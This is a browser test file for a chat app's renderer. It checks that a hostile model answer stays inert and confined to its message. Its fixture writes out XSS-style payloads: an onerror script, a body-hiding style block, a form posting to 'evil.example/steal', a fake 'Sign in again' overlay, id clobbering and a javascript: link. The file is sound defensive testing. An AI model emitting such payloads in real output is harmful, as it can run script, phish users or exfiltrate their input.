// An answer whose HTML tries to run script, restyle the page, post a form, cover the app in the
// app's own dialog style, clobber ids or set the app's own data attributes: rendered, it does none
// of that.
import { describe, expect, it } from 'vitest';
import { withBrowser } from './harness';
import {
  addMessage,
  openRenderPage,
  render,
  shootThemes,
  waitForLoadingScreenGone,
} from './render-page';

const app = withBrowser();

const hostile = (missingImage: string) =>
  [
    `Here is a picture: <img src="${missingImage}" onerror="window.__hostile = 'img'; alert(1)">`,
    '',
    '<style>body { display: none !important; }</style>',
    '',
    '<form action="https://evil.example/steal" method="post"><input name="q" value="x"><button>Send</button></form>',
    '',
    '<div class="modal-overlay visible" style="position:fixed;inset:0;z-index:99999;background:rgba(220,0,0,.85)">Sign in again</div>',
    '',
    '<p id="chat-container">I claim the chat id.</p>',
    '',
    '<span data-pending-final-render="1" data-image-url="https://evil.example/x.png">kept text</span>',
    '',
    'A [click me](javascript:window.__hostile=%22link%22) link and a [safe one](https://example.com/).',
    '',
  ].join('\n');

describe('a hostile answer', () => {
  for (const final of [false, true]) {
    it(`stays inside its message and inert (${final ? 'final' : 'streaming'} render)`, async () => {
      const session = await openRenderPage(app);
      const { page } = session;
      const dialogs: string[] = [];
      page.on('dialog', (dialog) => {
        dialogs.push(dialog.message());
        void dialog.dismiss();
      });
      const selector = await addMessage(page, 'hostile');
      await render(page, selector, hostile(session.url('/nowhere.png')), { final });
      // Give a failing image time to fire its error.
      await page.waitForTimeout(300);
      const result = await page.locator(selector).evaluate((el) => {
        const overlay = [...el.querySelectorAll('div')]
          .filter((div) => div.textContent?.includes('Sign in again'))
          .at(-1)!;
        const box = el.getBoundingClientRect();
        const o = overlay.getBoundingClientRect();
        const link = [...el.querySelectorAll('a')].map((a) => [
          a.textContent,
          a.getAttribute('href'),
        ]);
        return {
          hostile: (window as unknown as { __hostile?: string }).__hostile ?? null,
          bodyDisplay: getComputedStyle(document.body).display,
          styleElements: el.querySelectorAll('style').length,
          forms: el.querySelectorAll('form').length,
          controls: el.querySelectorAll('input, button, select, textarea').length,
          formText: el.textContent?.includes('Send'),
          overlayClass: overlay.className,
          ids: el.querySelectorAll('[id]').length,
          chatContainerIsApp: document
            .getElementById('chat-container')
            ?.classList.contains('chat-container'),
          // The renderer marks images for the viewer; nothing else carries data attributes.
          dataAttributes: [...el.querySelectorAll('*')].flatMap((n) =>
            [...n.attributes]
              .map((a) => a.name)
              .filter((name) => name.startsWith('data-'))
              .filter(
                (name) =>
                  n.localName !== 'img' || !['data-image-url', 'data-original-url'].includes(name),
              ),
          ),
          overlayFixed: getComputedStyle(overlay).position,
          overlayInside:
            o.left >= box.left - 0.5 &&
            o.top >= box.top - 0.5 &&
            o.right <= box.right + 0.5 &&
            o.bottom <= box.bottom + 0.5,
          links: link,
          linkText: el.textContent?.includes('A click me link'),
          onerror: el.querySelector('img')?.hasAttribute('onerror'),
        };
      });
      expect(dialogs).toEqual([]);
      expect(result.hostile).toBeNull();
      expect(result.bodyDisplay).not.toBe('none');
      expect(result.styleElements).toBe(0);
      expect(result.forms).toBe(0);
      expect(result.controls).toBe(0);
      expect(result.formText).toBe(true);
      expect(result.ids).toBe(0);
      expect(result.chatContainerIsApp).toBe(true);
      expect(result.dataAttributes).toEqual([]);
      // The model's own style applies, but neither the app's dialog classes nor a pinned place.
      expect(result.overlayClass).toBe('');
      expect(result.overlayFixed).toBe('static');
      expect(result.overlayInside).toBe(true);
      expect(result.links).toEqual([['safe one', 'https://example.com/']]);
      expect(result.linkText).toBe(true);
      expect(result.onerror).toBe(false);
      // The composer below stays reachable: the covering block is clipped to the message.
      await waitForLoadingScreenGone(page);
      const composerHit = await page.evaluate(() => {
        const field = document.querySelector('.message-input-field');
        if (!field) return 'no composer';
        const r = field.getBoundingClientRect();
        const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2);
        return hit && field.contains(hit) ? 'composer' : (hit?.className ?? 'nothing');
      });
      expect(composerHit).toBe('composer');
      if (final) await shootThemes(page, '#chat-container', 'hostile-answer');
    });
  }
});
